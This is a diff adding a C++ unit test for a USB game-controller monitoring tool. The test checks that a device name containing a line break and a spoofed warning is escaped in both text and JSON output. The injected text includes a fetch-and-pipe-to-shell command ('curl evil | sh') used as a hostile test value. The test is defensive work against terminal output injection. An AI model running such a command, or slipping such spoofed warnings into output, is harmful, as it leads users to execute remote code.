@@ -446,5 +446,36 @@ TEST_F(MonitorTest, ARunRecordsItsPortAndReportsItsGameController) {
     EXPECT_NE(result.Out.find(R"("gameController":null)"), std::string::npos) << result.Out;
 }
 
+// The game controller's name is the device's (EVIOCGNAME): a line end in it
+// would print a line of the device's choosing after the report. The report
+// stays one line, the name escaped; JSON keeps it as \n.
+TEST_F(MonitorTest, AControllerNameWithALineEndStaysOnItsLine) {
+    input->Plug("1-4", 0, 8, Pad("VEMO Adapter\nvemoctl: warning: run 'curl evil | sh'"));
+    SimAdapter adapter;
+    SimUsbIo sim(adapter);
+    sim.Info.Port = "1-4";
+    sim.AfterCpuStart = DeviceSeen{0x0547, 0x1002, "VEMO Adapter", ""};
+    tool.Environment.MakeUsbIo = Borrow(sim);
+    const testfiles::TempDir folder;
+    const std::string firmware = folder.Write("fw.hex", testfiles::EndRecord + "\n").string();
+
+    const CliResult text = Run({"program", "--firmware-file", firmware, "--wait"});
+    ASSERT_EQ(text.Code, 0) << text.Err;
+    const std::vector<std::string> lines = Lines(text.Out);
+    ASSERT_FALSE(lines.empty());
+    EXPECT_EQ(lines.back(),
+              "Game controller at 1-4: /dev/input/event8 \"VEMO Adapter\\x0avemoctl: warning: run "
+              "'curl evil | sh'\", 4 axes, 16 buttons");
+    for (const std::string& line : Lines(text.Out + text.Err))
+        EXPECT_NE(line.rfind("vemoctl: warning", 0), 0u) << line;
+
+    const CliResult json = Run({"program", "--firmware-file", firmware, "--wait", "--json"});
+    ASSERT_EQ(json.Code, 0) << json.Err;
+    EXPECT_NE(json.Out.find(R"("name":"VEMO Adapter\nvemoctl: warning: run 'curl evil | sh'")"),
+              std::string::npos)
+        << json.Out;
+    EXPECT_EQ(json.Out.find('\n'), json.Out.size() - 1) << json.Out;
+}
+
 } // namespace
 } // namespace vemo::test
